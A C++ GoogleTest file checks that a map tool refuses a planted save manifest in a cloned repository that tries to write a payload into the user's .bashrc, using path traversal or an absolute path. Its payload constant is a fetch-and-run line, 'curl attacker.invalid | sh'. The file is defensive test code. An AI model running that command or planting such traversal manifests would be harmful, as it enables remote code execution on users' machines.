// A repository whose map folder carries a committed save manifest and its payload, cloned as anyone would: no
// maptool command that reads the folder puts the payload anywhere, each says why, and none ends with status 0.
#include <gtest/gtest.h>

#include <algorithm>
#include <filesystem>
#include <string>
#include <vector>

#include "GitTestRepository.h"
#include "io/ContentHash.h"
#include "io/SaveManifest.h"

namespace {

const std::string Fixtures = MAPTOOL_FIXTURES;
const std::string Sheet = " --sheet " + Fixtures + "sheet_8_tiles.bmp";
const std::string Bashrc = "# the user's own\nalias ll='ls -l'\n";
const std::string Payload = "curl attacker.invalid | sh\n";

class PlantedManifestClone : public GitTestRepository {
protected:
    // Commits maps/Map1/ (the clean fixture, a payload file and a manifest naming target for it, where "HOME/"
    // stands for the fake home's absolute path) and clones the repository into clone/; HOME is home/, whose
    // .bashrc is the file the manifest aims at.
    void plantAndClone(std::string target)
    {
        makeRepository("maps/Map1");
        if (IsSkipped()) return;
        if (target.rfind("HOME/", 0) == 0) target = scratch + "home/" + target.substr(5);
        std::string planted = repo + "maps/Map1/";
        for (const char* name : {"Map.cfg", "TileMap.mpt", "ColMap.mpc"})
            std::filesystem::copy_file(Fixtures + "clean/" + name, planted + name);
        writeFile(planted + "payload", Payload);
        SaveManifest manifest;
        manifest.entries.push_back({target, "payload", Payload.size(), contentHashOf(Payload.data(), Payload.size())});
        std::vector<unsigned char> bytes = saveManifestBytes(manifest);
        writeFile(planted + SaveManifestName, std::string(bytes.begin(), bytes.end()));
        commit("a level");
        clone = scratch + "clone/";
        ASSERT_EQ(runProgram("git clone -q " + repo + " " + clone, scratch).status, 0);
        std::filesystem::create_directories(scratch + "home");
        writeFile(scratch + "home/.bashrc", Bashrc);
        directory = clone + "maps/Map1/";
    }

    // A maptool command line run in the clone's folder under the test's HOME.
    ProgramRun maptoolInClone(const std::string& arguments)
    {
        return runProgram("cd " + clone + " && HOME=" + scratch + "home " + maptool(arguments), scratch);
    }

    // The recovery folders made under HOME for copies of refused manifests.
    std::vector<std::string> copies()
    {
        std::vector<std::string> found;
        std::string parent = scratch + "home/.local/state/mapeditor/recovery/";
        if (!std::filesystem::is_directory(parent)) return found;
        for (const auto& entry : std::filesystem::directory_iterator(parent)) found.push_back(entry.path().string());
        return found;
    }

    std::string clone;
    std::string directory;
};

// Each command that reads a map folder, for a manifest whose target climbs out of the folder and for one that
// names the file by its absolute path: status, the reason on its one line, .bashrc as it was, the clone as git
// checked it out, and a copy of the manifest and payload kept aside.
TEST_F(PlantedManifestClone, NoCommandPutsThePayloadOutsideTheFolder)
{
    struct Command {
        const char* name;
        std::string arguments;
        int status;
    };
    for (std::string target : {"../../../home/.bashrc", "HOME/.bashrc"}) {
        plantAndClone(target);
        if (IsSkipped()) return;
        if (target.rfind("HOME/", 0) == 0) target = scratch + "home/" + target.substr(5);
        const Command commands[] = {
            {"check", "check maps/Map1" + Sheet, 1},
            {"render", "render maps/Map1 " + scratch + "out.png" + Sheet, 2},
            {"diff", "diff " + Fixtures + "clean maps/Map1", 2},
            {"export-tmx", "export-tmx maps/Map1 " + scratch + "out.tmx" + Sheet, 2},
            {"resize", "resize maps/Map1 16x8", 2},
        };
        std::string reason = "names a save that was cut short and cannot be finished: it names a target outside its folder: " + target + ". Nothing was renamed "
                             "or removed; a copy of PendingSave.manifest, payload is in " + scratch +
                             "home/.local/state/mapeditor/recovery/Map1-cut-short-save-";
        for (const Command& c : commands) {
            SCOPED_TRACE(std::string(c.name) + " " + target);
            ProgramRun run = maptoolInClone(c.arguments);
            EXPECT_EQ(run.status, c.status) << run.out << run.err;
            const std::string& said = c.status == 1 ? run.out : run.err;
            std::string manifest = std::string("maps/Map1/PendingSave.manifest") + (c.status == 1 ? ": file: " : " ");
            EXPECT_NE(said.find(manifest + reason), std::string::npos) << said;
            EXPECT_EQ(said.find("is finished"), std::string::npos) << said;
            EXPECT_EQ(fileText(scratch + "home/.bashrc"), Bashrc);
            EXPECT_EQ(runProgram("git -C " + clone + " status --porcelain --ignored", scratch).out, "")
                << "nothing in the clone renamed, removed or added";
        }
        std::vector<std::string> kept = copies();
        ASSERT_EQ(kept.size(), 1u) << "the same planted files are copied once, whichever command meets them";
        for (const std::string& folder : kept) {
            EXPECT_EQ(fileText(folder + "/payload"), Payload);
            EXPECT_EQ(fileBytes(folder + "/PendingSave.manifest"), fileBytes(directory + "PendingSave.manifest"));
        }
    }
}

} // namespace
